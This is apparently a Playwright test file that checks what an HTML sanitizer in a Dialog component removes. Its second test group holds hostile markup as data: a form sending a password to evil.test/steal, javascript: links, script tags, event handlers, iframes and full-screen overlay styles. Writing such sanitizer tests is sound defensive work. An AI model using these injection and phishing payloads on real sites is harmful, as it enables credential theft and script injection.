/**
 * What the Dialog keeps of its content, in Chromium (the sanitizer parses markup as the browser
 * does): the dialogs' text formatting, colours and the product's own links stay; forms, inputs,
 * buttons, pictures, positioning and other sites' links go, and their text stays.
 */
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import type { Browser } from 'playwright-core';
import { hostSettings } from '../page/job/common/config';
import { launchChromium } from './harness/chromium';
import { openWebView, type WebView } from './harness/webView';

const DEMO = '/page/job/components-demo/index.html';
/**
 * The query has a single parameter and no `&`; if one is added, the link case below writes it as
 * `&amp;`, the way `innerHTML` gives it back.
 */
const SITE = `https://${hostSettings.mainMobile.prod}/m/detail/index?jobId=1`;

let browser: Browser;
/**
 * One page serves all the cases, so each depends on `shown` removing the dialog of the case before
 * it.
 */
let view: WebView;
beforeAll(async () => {
  browser = await launchChromium();
  view = await openWebView(browser, DEMO);
  await view.page.waitForSelector('[data-demo="dialog"]');
});
afterAll(async () => {
  // Page errors are looked at once, after the last case, so a failure here may stem from any of
  // them.
  expect(view?.errors).toEqual([]);
  await view?.close();
  await browser?.close();
});

/** Shows `markup` in the demo's dialog and gives what its content holds once shown. */
async function shown(markup: string): Promise<string> {
  const { page } = view;
  // The old dialog has to be out of the document before the next one is shown, or the read at the
  // end could return the content of the previous case. With no dialog open, as in the first case,
  // the wait for `detached` ends at once.
  await page.evaluate(() => (window as unknown as { __componentsDemo: { closeDialog(): void } }).__componentsDemo.closeDialog());
  await page.waitForSelector('.dialog-box', { state: 'detached' });
  // The markup travels as an argument and is not pasted into the script, so its quotes and tags
  // need no escaping.
  await page.evaluate(
    (content) => (window as unknown as { __componentsDemo: { showDialog(c: object): void } }).__componentsDemo.showDialog({ content }),
    markup,
  );
  // What comes back is the browser's own serialisation, not the string given. Expected values must
  // therefore be written that way: double quotes, `rgb(0, 184, 143)` with spaces, a semicolon
  // after the last declaration.
  return page.locator('.dialog-box .only-content').innerHTML();
}

// Each markup must come back unchanged, so a new case has to be in the browser's serialised form
// already, or it fails though nothing was removed.
describe('the Dialog keeps what the dialogs say', () => {
  test.each([
    ['a coloured word', '投递后<span class="color-00b88f">HR</span>可见'],
    ['line breaks', '第一行<br>第二行'],
    ['bold, italic, underline and struck text', '<b>粗</b><strong>粗</strong><i>斜</i><em>斜</em><u>线</u><s>删</s>'],
    ['colour, size and weight inline', '<span style="color: rgb(0, 184, 143); font-size: 14px; font-weight: 600;">HR</span>'],
    ['the global sheet\'s text classes', '<span class="fs-h-16 em-600 text-center">大</span>'],
    ['a link to the product site', `<a href="${SITE.replace('&', '&amp;')}">职位</a>`],
  ])('%s', async (_case, markup) => {
    expect(await shown(markup)).toBe(markup);
  });
});

// The third column is what remains. Most dropped elements leave their text behind, as the button's
// `登录` in front of `请确认`, but a script goes together with its code. A refused link keeps its `a`
// element and loses only the address. Styles are filtered one declaration at a time: the
// positioned `div` keeps `color: red`, while a `style` with nothing left disappears as an
// attribute. The look-alike host begins with the real host name, so comparing only the start of
// the address would let it through.
describe('the Dialog drops what no dialog needs, and keeps the text', () => {
  test.each([
    ['a form with a password input', '<form action="https://evil.test/steal"><input type="password" name="p"><button>登录</button></form>请确认', '登录请确认'],
    ['a select and a text area', '<select><option>一</option></select><textarea>二</textarea>三', '一二三'],
    ['a picture', '<img src="https://evil.test/x.png">看', '看'],
    ['a link to another site', '<a href="https://evil.test/">链接</a>', '<a>链接</a>'],
    ['a link to a look-alike host', `<a href="https://${hostSettings.mainMobile.prod}.evil.test/">链接</a>`, '<a>链接</a>'],
    ['a script address', '<a href="javascript:alert(1)">链接</a>', '<a>链接</a>'],
    ['a full-screen positioned style', '<div style="position: fixed; inset: 0; z-index: 9999; color: red;">盖住</div>', '<div style="color: red;">盖住</div>'],
    ['a style that is only a box', '<span style="display: block; width: 100vw; height: 100vh;">字</span>', '<span>字</span>'],
    ['a background picture, its colour stays', '<span style="background: url(https://evil.test/x.png) red;">字</span>', '<span style="background-color: red;">字</span>'],
    ['positioning classes', '<div class="fixed w-screen h-screen color-00b88f">盖住</div>', '<div class="color-00b88f">盖住</div>'],
    ['an event handler', '<span onclick="alert(1)">点</span>', '<span>点</span>'],
    ['a script', '前<script>alert(1)</script>后', '前后'],
    ['a frame', '<iframe src="https://evil.test/"></iframe>框', '框'],
    ['an identifier and data attributes', '<span id="x" data-x="1" name="n">字</span>', '<span>字</span>'],
  ])('%s', async (_case, markup, kept) => {
    expect(await shown(markup)).toBe(kept);
  });
});
